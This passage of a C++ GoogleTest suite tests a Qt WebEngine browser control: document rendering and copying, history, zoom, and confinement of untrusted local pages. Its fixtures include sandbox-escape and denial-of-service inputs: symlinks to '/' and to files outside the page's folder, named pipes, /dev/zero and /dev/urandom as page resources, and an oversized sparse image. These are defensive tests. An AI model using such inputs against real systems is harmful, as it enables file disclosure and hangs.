// The browser control over the real engine: every kind of source opens and gives its text
// back through the page and the clipboard, PDF text is selected with the mouse, history,
// zoom, new windows, untrusted pages, converted documents that hide nothing, and documents
// that cannot be shown.
#include "converter/DocConverter.h"
#include "platform/TWebBrowser.h"
#include "converter/core/RunFolders.h"
#include "support/Descriptors.h"
#include "support/FifoGuard.h"
#include "support/LocalListener.h"
#include "support/ModalScript.h"
#include "support/StandIns.h"

#include <QApplication>
#include <QBuffer>
#include <QClipboard>
#include <QDir>
#include <QDirIterator>
#include <QFile>
#include <QFileInfo>
#include <QImage>
#include <QImageReader>
#include <QLineEdit>
#include <QMimeData>
#include <QProcess>
#include <QScopeGuard>
#include <QSignalSpy>
#include <QTemporaryDir>
#include <QTcpSocket>
#include <QTest>
#include <QTimer>
#include <QWebEngineHistory>
#include <QWebEnginePage>
#include <QWebEngineScript>
#include <QWebEngineView>

#include <gtest/gtest.h>

#include <fcntl.h>
#include <signal.h>
#include <sys/stat.h>
#include <unistd.h>

namespace {

const QString kFixtures = QStringLiteral(BW_FIXTURES "/web/");
constexpr int kBoundMs = 20000;  // generous bound for anything the engine does asynchronously

QString fixture(const char* name)
{
    return kFixtures + QLatin1String(name);
}

QString pageText(TWebBrowser& browser)
{
    QString text;
    bool done = false;
    browser.WebView()->page()->toPlainText([&](const QString& result) {
        text = result;
        done = true;
    });
    if (!QTest::qWaitFor([&] { return done; }, kBoundMs))
        ADD_FAILURE() << "the page gave no text";
    return text;
}

// A script in the program's own world: it runs also where the page's scripts may not.
QVariant evaluate(TWebBrowser& browser, const QString& script)
{
    QVariant value;
    bool done = false;
    browser.WebView()->page()->runJavaScript(script, QWebEngineScript::ApplicationWorld,
                                             [&](const QVariant& result) {
                                                 value = result;
                                                 done = true;
                                             });
    if (!QTest::qWaitFor([&] { return done; }, kBoundMs))
        ADD_FAILURE() << "the page gave no answer";
    return value;
}

// The middle of the element with the given id, in the view's coordinates.
QPoint centreOf(TWebBrowser& browser, const char* id)
{
    const QVariantList xy =
        evaluate(browser, QStringLiteral("(function(){var r=document.getElementById('%1').getBoundingClientRect();"
                                         "return [r.left + r.width / 2, r.top + r.height / 2];})()")
                              .arg(QLatin1String(id)))
            .toList();
    if (xy.size() != 2)
    {
        ADD_FAILURE() << "no element " << id;
        return {};
    }
    return QPoint(xy.at(0).toInt(), xy.at(1).toInt());
}

QString clipboardText()
{
    return QGuiApplication::clipboard()->text();
}

// Select-all and the control's copy command; the clipboard's text and HTML. Editing
// commands go to the page's focused frame, so a click on an empty spot (as the operator's
// own selecting would) focuses it first.
std::pair<QString, QString> copyAll(TWebBrowser& browser)
{
    QGuiApplication::clipboard()->clear();
    QWidget* input = browser.WebView()->focusProxy();
    QTest::mouseClick(input, Qt::LeftButton, {}, QPoint(input->width() - 20, input->height() - 20));
    browser.WebView()->triggerPageAction(QWebEnginePage::SelectAll);
    if (!QTest::qWaitFor([&] { return browser.WebView()->hasSelection(); }, kBoundMs))
        return {};
    browser.ExecCopy();
    if (!browser.WaitForClipboard())
        return {};
    const QMimeData* data = QGuiApplication::clipboard()->mimeData();
    return {data->text(), data->html()};
}

// A drag with the left button held, as a user makes it, on the widget that takes the
// engine's input.
void drag(QWidget* target, QPoint from, QPoint to)
{
    QTest::mouseMove(target, from);
    QTest::mousePress(target, Qt::LeftButton, {}, from);
    constexpr int kSteps = 10;
    for (int i = 1; i <= kSteps; ++i)
    {
        const QPointF at = from + QPointF(to - from) * i / kSteps;
        QMouseEvent move(QEvent::MouseMove, at, target->mapToGlobal(at), Qt::NoButton, Qt::LeftButton,
                         Qt::NoModifier);
        QApplication::sendEvent(target, &move);
        QTest::qWait(20);
    }
    QTest::mouseRelease(target, Qt::LeftButton, {}, to);
}

class WebBrowserControl : public testing::Test
{
protected:
    void SetUp() override
    {
        browser = std::make_unique<TWebBrowser>();
        browser->setFixedSize(800, 600);
        browser->show();
        ASSERT_TRUE(QTest::qWaitForWindowExposed(browser.get()));
    }

    // Navigates and waits; a wait that outlives the bound is stopped from outside and
    // fails the test, so a hang never blocks the run.
    void open(const QString& pathOrUrl)
    {
        QTimer watchdog;
        watchdog.setSingleShot(true);
        QObject::connect(&watchdog, &QTimer::timeout, browser.get(), [this] {
            ADD_FAILURE() << "the wait for the document did not end";
            browser->Stop();
        });
        watchdog.start(3 * kBoundMs);
        browser->Navigate(pathOrUrl);
        browser->WaitWhileBusy();
    }

    std::unique_ptr<TWebBrowser> browser;
};

// --- Each kind of source: its text on the page and, selected and copied, on the clipboard.

struct KindCase
{
    const char* file;
    const char* text;  // on the page and in the clipboard's text
    const char* html;  // in the clipboard's HTML: formatting survives the copy (the MHT's
                       // colour comes from the stylesheet part of the archive)
};

void PrintTo(const KindCase& c, std::ostream* os)
{
    *os << c.file;
}

class WebBrowserKinds : public WebBrowserControl, public testing::WithParamInterface<KindCase>
{
};

TEST_P(WebBrowserKinds, ShowsTheDocumentAndCopiesItsText)
{
    const KindCase& c = GetParam();
    const QString path = fixture(c.file);
    QSignalSpy complete(browser.get(), &TWebBrowser::DocumentComplete);
    QSignalSpy progress(browser.get(), &TWebBrowser::ProgressChange);

    open(path);

    ASSERT_FALSE(browser->Busy());
    ASSERT_EQ(complete.count(), 1);
    // Converted documents still answer with the file the caller navigated to.
    EXPECT_EQ(complete.at(0).at(0).toUrl(), QUrl::fromLocalFile(path));
    EXPECT_EQ(browser->LocationURL(), QUrl::fromLocalFile(path).toString());
    ASSERT_FALSE(progress.isEmpty());
    EXPECT_EQ(progress.last(), (QList<QVariant>{100, 100}));

    EXPECT_TRUE(pageText(*browser).contains(QString::fromUtf8(c.text))) << pageText(*browser).toStdString();
    const auto [text, html] = copyAll(*browser);
    EXPECT_TRUE(text.contains(QString::fromUtf8(c.text))) << text.toStdString();
    EXPECT_TRUE(html.contains(QString::fromUtf8(c.html))) << html.toStdString();
}

INSTANTIATE_TEST_SUITE_P(
    Kinds, WebBrowserKinds,
    testing::Values(KindCase{"page1.html", "Обычный полужирный курсив E=mc2", "<sup>2</sup>"},
                    KindCase{"archive.mht", "Веб-архив MHT: полужирный", "rgb(128, 0, 0)"},
                    KindCase{"text_utf8.txt", "Текст в UTF-8: Заглавие статьи", "<pre"},
                    KindCase{"text_1251.txt", "Текст в windows-1251: Заглавие статьи", "<pre"},
                    KindCase{"sample.doc", "Издательство Наука", "<b>bold</b>"},
                    KindCase{"sample.rtf", "Заглавие статьи", "<sup>"}));

// --- PDF: the engine's viewer; text selected with the mouse, copied both ways.

TEST_F(WebBrowserControl, PdfTextIsSelectedWithTheMouseAndCopied)
{
    open(fixture("sample.pdf"));
    ASSERT_FALSE(browser->Busy());
    QWidget* input = browser->WebView()->focusProxy();
    ASSERT_NE(input, nullptr);

    // At 800 x 600 the viewer fits the page to the width beside its thumbnail bar: the
    // first line of the sample starts near (360, 130), the second lies below it. The viewer
    // lays the text out after the load has finished, so the drag is repeated until it takes.
    const auto selectBothLines = [&] {
        drag(input, QPoint(356, 130), QPoint(570, 165));
        browser->ExecCopy();
        return browser->WaitForClipboard(1000) && clipboardText().contains(QStringLiteral("Заглавие"));
    };
    QGuiApplication::clipboard()->clear();
    ASSERT_TRUE(QTest::qWaitFor(selectBothLines, kBoundMs)) << clipboardText().toStdString();
    EXPECT_TRUE(clipboardText().contains(QLatin1String("Brindlewick PDF\n"))) << clipboardText().toStdString();

    // The copy keystroke on the viewer takes the same selection.
    QGuiApplication::clipboard()->clear();
    QTest::keyClick(input, Qt::Key_C, Qt::ControlModifier);
    EXPECT_TRUE(QTest::qWaitFor([] { return clipboardText().contains(QStringLiteral("Заглавие")); }, kBoundMs));

    // So does the copy command after the focus went to another window, as it does when the
    // operator turns to the program's own windows between selecting and marking.
    QLineEdit elsewhere;
    elsewhere.show();
    ASSERT_TRUE(QTest::qWaitForWindowExposed(&elsewhere));
    elsewhere.setFocus();
    QGuiApplication::clipboard()->clear();
    browser->ExecCopy();
    EXPECT_TRUE(browser->WaitForClipboard());
    EXPECT_TRUE(clipboardText().contains(QStringLiteral("Заглавие"))) << clipboardText().toStdString();
}

// --- History and the command-state events.

TEST_F(WebBrowserControl, BackAndForwardFollowHistoryAndReportTheirState)
{
    QSignalSpy state(browser.get(), &TWebBrowser::CommandStateChange);
    QSignalSpy complete(browser.get(), &TWebBrowser::DocumentComplete);
    const auto lastState = [&](int command) {
        for (qsizetype i = state.count() - 1; i >= 0; --i)
            if (state.at(i).at(0).toInt() == command)
                return state.at(i).at(1).toBool();
        ADD_FAILURE() << "no state for command " << command;
        return false;
    };
    const QString page1 = QUrl::fromLocalFile(fixture("page1.html")).toString();
    const QString page2 = QUrl::fromLocalFile(fixture("page2.html")).toString();

    open(fixture("page1.html"));
    EXPECT_FALSE(lastState(TWebBrowser::CSC_NAVIGATEBACK));
    EXPECT_FALSE(lastState(TWebBrowser::CSC_UPDATECOMMANDS));
    open(fixture("page2.html"));
    EXPECT_TRUE(lastState(TWebBrowser::CSC_NAVIGATEBACK));
    EXPECT_FALSE(lastState(TWebBrowser::CSC_NAVIGATEFORWARD));

    complete.clear();
    browser->GoBack();
    ASSERT_TRUE(complete.wait(kBoundMs));
    EXPECT_EQ(browser->LocationURL(), page1);
    EXPECT_FALSE(lastState(TWebBrowser::CSC_NAVIGATEBACK));
    EXPECT_TRUE(lastState(TWebBrowser::CSC_NAVIGATEFORWARD));

    complete.clear();
    browser->GoForward();
    ASSERT_TRUE(complete.wait(kBoundMs));
    EXPECT_EQ(browser->LocationURL(), page2);
    EXPECT_TRUE(lastState(TWebBrowser::CSC_NAVIGATEBACK));
    EXPECT_FALSE(lastState(TWebBrowser::CSC_NAVIGATEFORWARD));
}

TEST_F(WebBrowserControl, ConvertedDocumentsKeepTheirLocationInHistory)
{
    open(fixture("sample.rtf"));
    open(fixture("page2.html"));
    QSignalSpy complete(browser.get(), &TWebBrowser::DocumentComplete);
    browser->GoBack();
    ASSERT_TRUE(complete.wait(kBoundMs));
    EXPECT_EQ(browser->LocationURL(), QUrl::fromLocalFile(fixture("sample.rtf")).toString());
    EXPECT_TRUE(pageText(*browser).contains(QStringLiteral("Заглавие статьи")));
}

// --- Zoom: percentages, clamped to what the engine takes, kept over a new document.

TEST_F(WebBrowserControl, ZoomIsAppliedClampedAndKeptOverLoads)
{
    struct ZoomCase
    {
        int set;
        int shown;
    };
    open(fixture("page1.html"));
    for (const ZoomCase c : {ZoomCase{50, 50}, ZoomCase{120, 120}, ZoomCase{10, 25}, ZoomCase{100, 100}})
    {
        browser->SetZoom(c.set);
        EXPECT_EQ(browser->ZoomPercent(), c.shown) << "set " << c.set;
    }
    browser->SetZoom(70);
    open(fixture("page2.html"));
    EXPECT_EQ(browser->ZoomPercent(), 70);
    open(QStringLiteral("data:text/html,<p>x</p>"));
    EXPECT_EQ(browser->ZoomPercent(), 70);
}

// --- A link that would open a new window loads in the control itself.

TEST_F(WebBrowserControl, NewWindowLinkLoadsInTheSameControl)
{
    open(fixture("page1.html"));
    const QPoint link = centreOf(*browser, "blank");
    QSignalSpy newWindow(browser.get(), &TWebBrowser::NewWindow);
    QSignalSpy complete(browser.get(), &TWebBrowser::DocumentComplete);
    QTest::mouseClick(browser->WebView()->focusProxy(), Qt::LeftButton, {}, link);
    ASSERT_TRUE(complete.wait(kBoundMs));
    const QUrl page2 = QUrl::fromLocalFile(fixture("page2.html"));
    ASSERT_EQ(newWindow.count(), 1);
    EXPECT_EQ(newWindow.at(0).at(0).toUrl(), page2);
    EXPECT_EQ(browser->LocationURL(), page2.toString());
}

// --- Untrusted pages. A page from a file shows the images, style sheets and fonts of its
// own folder (and below) and reaches nothing else; a listener on the loopback address
// stands where a hostile page would send what it found.

QString writeFile(const QString& path, const QByteArray& bytes)
{
    QDir().mkpath(QFileInfo(path).absolutePath());
    QFile file(path);
    if (!file.open(QIODevice::WriteOnly) || file.write(bytes) != bytes.size())
        ADD_FAILURE() << "cannot write " << path.toStdString();
    return path;
}

QByteArray fileBytes(const QString& path)
{
    QFile file(path);
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
}

TEST_F(WebBrowserControl, LocalPageShowsImagesStylesAndFontsOfItsOwnFolderOnly)
{
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    const QByteArray png = fileBytes(QStringLiteral(BW_FIXTURES "/web/emblem.png"));
    ASSERT_FALSE(png.isEmpty());
    const QByteArray font = fileBytes(QStringLiteral("/usr/share/fonts/truetype/dejavu/DejaVuSans.ttf"));
    ASSERT_FALSE(font.isEmpty());
    writeFile(dir.filePath(QStringLiteral("outside.png")), png);
    writeFile(dir.filePath(QStringLiteral("issue/issue_files/emblem.png")), png);
    writeFile(dir.filePath(QStringLiteral("issue/issue_files/fonts/own.ttf")), font);
    writeFile(dir.filePath(QStringLiteral("issue/issue_files/style.css")),
              ".styled { color: rgb(1, 2, 3); }\n"
              "@font-face { font-family: OwnFont; src: url(fonts/own.ttf); }\n"
              ".font { font-family: OwnFont; }\n");
    const QString page = writeFile(dir.filePath(QStringLiteral("issue/issue.html")), R"(<!DOCTYPE html>
<html><head><meta charset="utf-8"><title>issue</title>
<link rel="stylesheet" href="issue_files/style.css"></head><body>
<p class="styled">Стиль из папки страницы</p><p class="font">Шрифт из папки страницы</p>
<img id="own" src="issue_files/emblem.png"><img id="outside" src="../outside.png">
</body></html>
)");
    open(page);

    // [own picture's width, picture from the folder above, colour, font state]
    const QString probe = QStringLiteral(
        "(function(){var state='none';document.fonts.forEach(function(f){"
        "if (f.family.indexOf('OwnFont') >= 0) state = f.status;});"
        "return [document.getElementById('own').naturalWidth,"
        "document.getElementById('outside').naturalWidth,"
        "getComputedStyle(document.querySelector('.styled')).color, state];})()");
    QVariantList shown;
    const bool settled = QTest::qWaitFor(
        [&] {
            shown = evaluate(*browser, probe).toList();
            return shown.size() == 4 && shown.at(0).toInt() > 0 && shown.at(3).toString() != QLatin1String("loading") &&
                   shown.at(3).toString() != QLatin1String("unloaded");
        },
        kBoundMs);
    ASSERT_TRUE(settled) << QVariant(shown).toStringList().join(QLatin1Char(' ')).toStdString();
    EXPECT_EQ(shown.at(0).toInt(), 40);
    EXPECT_EQ(shown.at(1).toInt(), 0) << "a picture of another folder was shown";
    EXPECT_EQ(shown.at(2).toString(), QStringLiteral("rgb(1, 2, 3)"));
    EXPECT_EQ(shown.at(3).toString(), QStringLiteral("loaded"));
}

// Links in a page's folder: one to another file of the folder shows it; one to a file
// outside, or a folder link such as "root -> /", leads nowhere, for pictures and style
// sheets alike. A page opened through a linked folder still shows its own.
TEST_F(WebBrowserControl, LinksInAPageFolderDoNotLeadOutOfIt)
{
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    const QByteArray png = fileBytes(fixture("emblem.png"));
    ASSERT_FALSE(png.isEmpty());
    writeFile(dir.filePath(QStringLiteral("elsewhere/secret.png")), png);
    writeFile(dir.filePath(QStringLiteral("elsewhere/secret.css")), ".linked, .rooted { color: rgb(9, 9, 9); }\n");
    writeFile(dir.filePath(QStringLiteral("issue/own.png")), png);
    writeFile(dir.filePath(QStringLiteral("issue/own.css")), ".own { color: rgb(1, 2, 3); }\n");
    const auto link = [&](const QString& target, const char* name) {
        ASSERT_EQ(::symlink(QFile::encodeName(target).constData(),
                            QFile::encodeName(dir.filePath(QLatin1String(name))).constData()),
                  0)
            << name;
    };
    link(QStringLiteral("own.png"), "issue/alias.png");
    link(QStringLiteral("../elsewhere/secret.png"), "issue/linked.png");
    link(QStringLiteral("../elsewhere/secret.css"), "issue/linked.css");
    link(QStringLiteral("/"), "issue/root");
    // Gone before the folder is cleaned up, whatever happens.
    const auto unlinkRoot = qScopeGuard([&] { ::unlink(QFile::encodeName(dir.filePath(QStringLiteral("issue/root"))).constData()); });
    link(dir.filePath(QStringLiteral("issue")), "via");
    // The way from the page's folder through "root" to the files outside.
    const QString rooted = QStringLiteral("root") + QFileInfo(dir.path()).canonicalFilePath() + QStringLiteral("/elsewhere");
    writeFile(dir.filePath(QStringLiteral("issue/issue.html")),
              QStringLiteral(R"(<!DOCTYPE html><html><head><meta charset="utf-8"><title>links</title>
<link rel="stylesheet" href="own.css"><link rel="stylesheet" href="linked.css">
<link rel="stylesheet" href="%1/secret.css"></head><body>
<p class="own">свой</p><p class="linked">по ссылке</p><p class="rooted">через корень</p>
<img id="own" src="own.png"><img id="alias" src="alias.png"><img id="linked" src="linked.png">
<img id="rooted" src="%1/secret.png"></body></html>
)")
                  .arg(rooted)
                  .toUtf8());

    const QString probe = QStringLiteral(
        "(function(){var ids=['own','alias','linked','rooted'];"
        "if (!ids.every(function(id){return document.getElementById(id).complete;})) return 'loading';"
        "return ids.map(function(id){return document.getElementById(id).naturalWidth;}).concat("
        "['own','linked','rooted'].map(function(c){"
        "return getComputedStyle(document.querySelector('.'+c)).color;})).join(' ');})()");
    for (const char* page : {"issue/issue.html", "via/issue.html"})
    {
        SCOPED_TRACE(page);
        open(dir.filePath(QLatin1String(page)));
        QString shown;
        EXPECT_TRUE(QTest::qWaitFor([&] { return (shown = evaluate(*browser, probe).toString()) != "loading"; },
                                    kBoundMs));
        EXPECT_EQ(shown.toStdString(), "40 40 0 0 rgb(1, 2, 3) rgb(0, 0, 0) rgb(0, 0, 0)");
    }
}

// Pictures and styles a saved page holds in itself (data: addresses, inline style sheets)
// are its own: the confinement of pages from files leaves them alone.
TEST_F(WebBrowserControl, PicturesAPageHoldsInItselfShow)
{
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    const QByteArray png = fileBytes(fixture("emblem.png"));
    ASSERT_FALSE(png.isEmpty());
    const QString path = dir.filePath(QStringLiteral("saved.html"));
    writeFile(path, QStringLiteral(R"(<!DOCTYPE html><html><head><meta charset="utf-8"><title>inline</title>
<style>.inline { color: rgb(4, 5, 6); }</style></head><body><p class="inline">текст</p>
<img id="inline" src="data:image/png;base64,%1"></body></html>
)")
                        .arg(QString::fromLatin1(png.toBase64()))
                        .toUtf8());
    open(path);
    const QString probe = QStringLiteral(
        "(function(){var i=document.getElementById('inline');if(!i.complete) return 'loading';"
        "return i.naturalWidth+' '+getComputedStyle(document.querySelector('.inline')).color;})()");
    QString shown;
    EXPECT_TRUE(QTest::qWaitFor([&] { return (shown = evaluate(*browser, probe).toString()) != "loading"; }, kBoundMs));
    EXPECT_EQ(shown.toStdString(), "40 rgb(4, 5, 6)");
}

// The engine reads every picture, style sheet and font of a page whole into memory, and a
// sparse file of any size costs whoever left it nothing: a page from a file takes in at most
// 512 MiB of its files in all. A picture past that is not read; one within it shows.
TEST_F(WebBrowserControl, APageFromAFileTakesInABoundedAmountOfItsFiles)
{
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    const QByteArray png = fileBytes(fixture("emblem.png"));
    ASSERT_FALSE(png.isEmpty());
    writeFile(dir.filePath(QStringLiteral("page/own.png")), png);
    const QString huge = writeFile(dir.filePath(QStringLiteral("page/huge.png")), png);
    ASSERT_TRUE(QFile::resize(huge, (qint64(512) << 20) + 1));
    const QString page = writeFile(dir.filePath(QStringLiteral("page/index.html")),
                                   "<html><body><img id=\"own\" src=\"own.png\"><img id=\"huge\" src=\"huge.png\">"
                                   "</body></html>");
    open(page);
    const QString probe = QStringLiteral(
        "(function(){var ids=['own','huge'];"
        "if (!ids.every(function(id){return document.getElementById(id).complete;})) return 'loading';"
        "return ids.map(function(id){return document.getElementById(id).naturalWidth;}).join(' ');})()");
    QString shown;
    EXPECT_TRUE(QTest::qWaitFor([&] { return (shown = evaluate(*browser, probe).toString()) != "loading"; }, kBoundMs));
    EXPECT_EQ(shown.toStdString(), "40 0");
}

// Named pipes and devices in a page's folder, as a style sheet, pictures and links: none is
// ever opened (a pipe would keep a thread of the engine waiting for a writer, and the
// program from ending), the page loads to its end without Stop, and a link the operator
// clicks to one shows the message page a typed path gets. Whether the process then ends
// is seen from outside: the scenario runs in a child process of this test binary.
TEST_F(WebBrowserControl, PipesAndDevicesInAPageFolderAreNeverOpened)
{
    const char* const kChild = "BW_TEST_PIPE_SCENARIO";
    if (!qEnvironmentVariableIsSet(kChild))
    {
        const testing::TestInfo* test = testing::UnitTest::GetInstance()->current_test_info();
        QProcess child;
        QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
        env.insert(QLatin1String(kChild), QStringLiteral("1"));
        child.setProcessEnvironment(env);
        child.setProcessChannelMode(QProcess::MergedChannels);
        child.start(QCoreApplication::applicationFilePath(),
                    {QStringLiteral("--gtest_filter=%1.%2")
                         .arg(QLatin1String(test->test_suite_name()), QLatin1String(test->name()))});
        ASSERT_TRUE(child.waitForStarted(kBoundMs));
        const bool ended = child.waitForFinished(9 * kBoundMs);
        if (!ended)
        {
            child.kill();
            child.waitForFinished(kBoundMs);
        }
        const QString output = QString::fromLocal8Bit(child.readAll());
        ASSERT_TRUE(ended) << "the process did not end\n" << output.toStdString();
        EXPECT_EQ(child.exitStatus(), QProcess::NormalExit) << output.toStdString();
        EXPECT_EQ(child.exitCode(), 0) << output.toStdString();
        EXPECT_TRUE(output.contains(QLatin1String("[  PASSED  ] 1 test"))) << output.toStdString();
        return;
    }

    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    writeFile(dir.filePath(QStringLiteral("page/own.png")), fileBytes(fixture("emblem.png")));
    bw::test::FifoGuard cssPipe(dir.filePath(QStringLiteral("page/style.css")));
    bw::test::FifoGuard picturePipe(dir.filePath(QStringLiteral("pipe.png")));
    bw::test::FifoGuard pagePipe(dir.filePath(QStringLiteral("page/pipe.html")));
    bw::test::FifoGuard linkedPagePipe(dir.filePath(QStringLiteral("pipe2.html")));
    ASSERT_TRUE(cssPipe.Made() && picturePipe.Made() && pagePipe.Made() && linkedPagePipe.Made());
    const auto link = [&](const char* target, const char* name) {
        ASSERT_EQ(::symlink(target, QFile::encodeName(dir.filePath(QLatin1String(name))).constData()), 0) << name;
    };
    link("../pipe.png", "page/pipe.png");
    link("/dev/zero", "page/zero.png");
    link("../pipe2.html", "page/linked-pipe.html");
    link("/dev/zero", "page/zero.html");
    ASSERT_TRUE(QDir().mkpath(dir.filePath(QStringLiteral("page/folder.html"))));
    const QString page = writeFile(dir.filePath(QStringLiteral("page/page.html")), R"(<!DOCTYPE html>
<html><head><meta charset="utf-8"><title>pipes</title><link rel="stylesheet" href="style.css"></head>
<body><img id="own" src="own.png"><img src="pipe.png"><img src="zero.png"><img src="folder.html">
<img src="/dev/urandom"><video src="/dev/zero"></video>
<p><a id="pipe" href="pipe.html">канал</a> <a id="linked" href="linked-pipe.html">ссылка на канал</a>
<a id="zero" href="zero.html">ссылка на /dev/zero</a> <a id="urandom" href="/dev/urandom">/dev/urandom</a>
<a id="folder" href="folder.html">папка</a></p></body></html>
)");
    // Opening for writing without waiting succeeds only while a reader has the pipe open
    // (or waits in open() for a writer).
    const auto readerWaits = [&](const char* name) {
        const int fd = ::open(QFile::encodeName(dir.filePath(QLatin1String(name))).constData(),
                              O_WRONLY | O_NONBLOCK | O_CLOEXEC);
        if (fd >= 0)
            ::close(fd);
        return fd >= 0;
    };
    const auto noReader = [&] {
        for (const char* name : {"page/style.css", "pipe.png", "page/pipe.html", "pipe2.html"})
            EXPECT_FALSE(readerWaits(name)) << name;
        EXPECT_FALSE(cssPipe.WasOpened() || picturePipe.WasOpened() || pagePipe.WasOpened() ||
                     linkedPagePipe.WasOpened());
    };

    QSignalSpy stateChanges(browser.get(), &TWebBrowser::CommandStateChange);
    open(page);
    EXPECT_FALSE(browser->Busy());
    const auto ownWidth = [&] { return evaluate(*browser, QStringLiteral("document.getElementById('own').naturalWidth")).toInt(); };
    EXPECT_TRUE(QTest::qWaitFor([&] { return ownWidth() == 40; }, kBoundMs)) << ownWidth();
    noReader();

    struct LinkCase
    {
        const char* id;
        QString target;
        const char* message;
    };
    const LinkCase links[] = {
        {"pipe", dir.filePath(QStringLiteral("page/pipe.html")), "Это не обычный файл"},
        {"linked", dir.filePath(QStringLiteral("page/linked-pipe.html")), "Это не обычный файл"},
        {"zero", dir.filePath(QStringLiteral("page/zero.html")), "Это не обычный файл"},
        {"urandom", QStringLiteral("/dev/urandom"), "Это не обычный файл"},
        {"folder", dir.filePath(QStringLiteral("page/folder.html")), "Это папка, а не файл."},
    };
    for (const LinkCase& c : links)
    {
        SCOPED_TRACE(c.id);
        open(page);
        QSignalSpy complete(browser.get(), &TWebBrowser::DocumentComplete);
        QTest::mouseClick(browser->WebView()->focusProxy(), Qt::LeftButton, {}, centreOf(*browser, c.id));
        ASSERT_TRUE(QTest::qWaitFor([&] { return !complete.isEmpty() && !browser->Busy(); }, kBoundMs));
        EXPECT_EQ(browser->LocationURL().toStdString(), QUrl::fromLocalFile(c.target).toString().toStdString());
        const QString text = pageText(*browser);
        EXPECT_TRUE(text.contains(QString::fromUtf8(c.message))) << text.toStdString();
        EXPECT_TRUE(text.contains(c.target)) << text.toStdString();
    }
    noReader();

    // A page of the history that became a pipe since: a step back to it is refused the same way.
    const QString earlier = writeFile(dir.filePath(QStringLiteral("page/earlier.html")), "<p>Раньше это был файл</p>");
    open(earlier);
    open(page);
    ASSERT_TRUE(QFile::remove(earlier));
    bw::test::FifoGuard earlierPipe(earlier);
    ASSERT_TRUE(earlierPipe.Made());
    QSignalSpy complete(browser.get(), &TWebBrowser::DocumentComplete);
    browser->GoBack();
    ASSERT_TRUE(QTest::qWaitFor([&] { return !complete.isEmpty() && !browser->Busy(); }, kBoundMs));
    EXPECT_EQ(browser->LocationURL().toStdString(), QUrl::fromLocalFile(earlier).toString().toStdString());
    EXPECT_TRUE(pageText(*browser).contains(QStringLiteral("Это не обычный файл"))) << pageText(*browser).toStdString();
    EXPECT_FALSE(readerWaits("page/earlier.html"));
    noReader();
}

// Word and RTF documents: LibreOffice writes their pictures beside the converted page.
TEST_F(WebBrowserControl, ConvertedDocumentsShowTheirPictures)
{
    for (const char* name : {"picture.rtf", "picture.doc"})
    {
        SCOPED_TRACE(name);
        open(fixture(name));
        ASSERT_TRUE(pageText(*browser).contains(QStringLiteral("Формула 1")));
        const auto width = [&] {
            return evaluate(*browser, QStringLiteral("document.images.length ? document.images[0].naturalWidth : -1"))
                .toInt();
        };
        EXPECT_TRUE(QTest::qWaitFor([&] { return width() > 0; }, kBoundMs)) << width();
    }
}

// A picture that the text of its paragraph flows around: LibreOffice alone writes it one
// character into the paragraph, so its first word shows and copies split ("А бзац").
TEST_F(WebBrowserControl, PictureBesideAParagraphLeavesItsFirstWordWhole)
{
    open(fixture("floating_picture.doc"));
    const QString text = pageText(*browser).simplified();
    EXPECT_TRUE(text.startsWith(QStringLiteral("Абзац с картинкой, которую обтекает текст."))) << text.toStdString();
    const auto width = [&] {
        return evaluate(*browser, QStringLiteral("document.images.length ? document.images[0].naturalWidth : -1")).toInt();
    };
    EXPECT_TRUE(QTest::qWaitFor([&] { return width() > 0; }, kBoundMs)) << width();
}

// A Word document saved as a web page keeps its .doc name and is converted like a Word one;
// its pictures stay in its own folder (the converted page links to them there), and only
// there are they shown. Opened through a link in the folder above, it still shows the
// pictures of its own folder, and nothing of the link's.
TEST_F(WebBrowserControl, WordWebPageUnderADocNameShowsItsTextAndPictures)
{
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    const QByteArray png = fileBytes(fixture("emblem.png"));
    writeFile(dir.filePath(QStringLiteral("outside.png")), png);
    writeFile(dir.filePath(QStringLiteral("doc/article_files/image001.png")), png);
    writeFile(dir.filePath(QStringLiteral("doc/article.doc")),
              "<html><head><meta http-equiv=Content-Type content=\"text/html; charset=utf-8\">"
              "<meta name=Generator content=\"Microsoft Word 11\"></head><body>"
              "<p class=MsoNormal>Статья, сохранённая как веб-страница.</p>"
              "<p><img src=\"article_files/image001.png\"><img src=\"../outside.png\"></p></body></html>\n");
    ASSERT_EQ(::symlink("doc/article.doc", QFile::encodeName(dir.filePath(QStringLiteral("link.doc"))).constData()), 0);
    for (const char* name : {"doc/article.doc", "link.doc"})
    {
        SCOPED_TRACE(name);
        open(dir.filePath(QLatin1String(name)));
        const QString text = pageText(*browser);
        EXPECT_TRUE(text.contains(QStringLiteral("Статья, сохранённая как веб-страница."))) << text.toStdString();
        const auto widths = [&] {
            return evaluate(*browser, QStringLiteral("Array.from(document.images).map(function(i){"
                                                     "return i.complete ? i.naturalWidth : -1;}).join(' ')"))
                .toString()
                .toStdString();
        };
        std::string shown;
        EXPECT_TRUE(QTest::qWaitFor([&] { return (shown = widths()) == "40 0"; }, kBoundMs)) << shown;
    }
}

// --- A document under conversion reaches nothing beyond itself: LibreOffice follows the
// links a document holds (a template, a linked picture, a web page's pictures and style
// sheets) before the operator does anything.

// A request of our own, after everything else: the listener has taken in whatever came
// before it once it has heard this one.
void flushListener(bw::test::LocalListener& sink)
{
    QTcpSocket probe;
    probe.connectToHost(QHostAddress::LocalHost, sink.Port());
    ASSERT_TRUE(probe.waitForConnected(kBoundMs));
    const qsizetype heard = sink.Requests().size();
    probe.write("GET /flush HTTP/1.1\r\nHost: x\r\n\r\n");
    ASSERT_TRUE(QTest::qWaitFor([&] { return sink.Requests().mid(heard).contains(QStringLiteral("GET /flush HTTP/1.1")); },
                                kBoundMs));
}

// A file URL naming this machine as "localhost" opens the file, as in any browser; one
// naming another machine reaches nothing and says that there is no such file.
TEST_F(WebBrowserControl, FileUrlOfLocalhostOpensTheFile)
{
    bw::test::LocalListener sink;
    ASSERT_TRUE(sink.IsListening());
    const QString page = QFileInfo(fixture("page1.html")).canonicalFilePath();
    open(QStringLiteral("file://localhost") + QUrl::fromLocalFile(page).path(QUrl::FullyEncoded));
    EXPECT_TRUE(pageText(*browser).contains(QStringLiteral("Обычный"))) << pageText(*browser).toStdString();
